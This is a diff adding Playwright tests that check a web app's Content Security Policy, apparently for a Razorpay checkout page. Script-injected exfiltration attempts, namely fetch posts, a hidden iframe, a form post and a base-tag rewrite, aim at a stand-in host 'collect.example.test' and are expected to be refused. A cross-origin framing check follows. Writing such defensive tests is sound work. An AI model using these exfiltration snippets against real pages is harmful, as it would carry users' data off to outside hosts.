@@ -1,5 +1,7 @@
 import { expect, test } from '@playwright/test';
 import type { Page } from '@playwright/test';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 
 import { PAGES } from './appPages';
 
@@ -74,4 +76,103 @@ test('the weather requests go out under the policy', async ({ page }) => {
   await expect(page.getByText('Status code - 200')).toBeVisible();
   expect(asked).toBe(1);
   expect(refusals).toEqual([]);
+});
+
+// Each route a script in the page could carry data off by is refused by the policy itself,
+// even to the gateway's hosts: its script runs in a frame of its own, under its own policy.
+for (const [route, directive, attempt] of [
+  [
+    "fetch to the gateway's API",
+    'connect-src',
+    () =>
+      void fetch('https://api.razorpay.com/v1/collect', { method: 'POST', body: 'x' }).catch(
+        () => {},
+      ),
+  ],
+  [
+    'fetch to another host',
+    'connect-src',
+    () =>
+      void fetch('https://collect.example.test/', { method: 'POST', body: 'x' }).catch(() => {}),
+  ],
+  [
+    'a hidden frame',
+    'frame-src',
+    () => {
+      const frame = document.createElement('iframe');
+      frame.src = 'https://collect.example.test/?d=x';
+      document.body.append(frame);
+    },
+  ],
+  [
+    'a form post',
+    'form-action',
+    () => {
+      const form = document.createElement('form');
+      form.method = 'POST';
+      form.action = 'https://collect.example.test/';
+      document.body.append(form);
+      form.submit();
+    },
+  ],
+  [
+    'a base address',
+    'base-uri',
+    () => {
+      const base = document.createElement('base');
+      base.href = 'https://collect.example.test/';
+      document.head.append(base);
+    },
+  ],
+] as const) {
+  test(`the policy refuses ${route}`, async ({ page }) => {
+    const reached: string[] = [];
+    await page.route(/^https:\/\//, (route) => {
+      reached.push(route.request().url());
+      return route.fulfill({ status: 204 });
+    });
+    await page.goto('/razorpay');
+    await expect(page.getByTestId('app-root')).toBeVisible();
+    const address = page.url();
+    const refused = await page.evaluate(
+      (source) =>
+        new Promise<string>((resolve) => {
+          document.addEventListener('securitypolicyviolation', (event) =>
+            resolve(event.effectiveDirective),
+          );
+          new Function(`(${source})()`)();
+        }),
+      attempt.toString(),
+    );
+    expect(refused).toBe(directive);
+    await page.waitForTimeout(300);
+    expect(reached).toEqual([]);
+    expect(page.url()).toBe(address);
+  });
+}
+
+test("a page of another site cannot frame the app's pages", async ({ page, baseURL }) => {
+  // Another origin on this machine, a server of the test's own.
+  const server = createServer((_, response) => {
+    response.writeHead(200, { 'Content-Type': 'text/html' });
+    response.end(
+      `<iframe src="${baseURL}checkout-frame.html"></iframe><iframe src="${baseURL}"></iframe>`,
+    );
+  });
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+  try {
+    const { port } = server.address() as AddressInfo;
+    await page.goto(`http://localhost:${port}/`);
+    await page.waitForTimeout(1000);
+    const framed = page.frames().filter((frame) => frame !== page.mainFrame());
+    expect(framed).toHaveLength(2);
+    for (const frame of framed) {
+      // A refused frame holds the browser's error page, never the app's.
+      expect(
+        await frame.locator('[data-testid="app-root"], meta[name="checkout-script"]').count(),
+      ).toBe(0);
+    }
+  } finally {
+    server.close();
+  }
 });
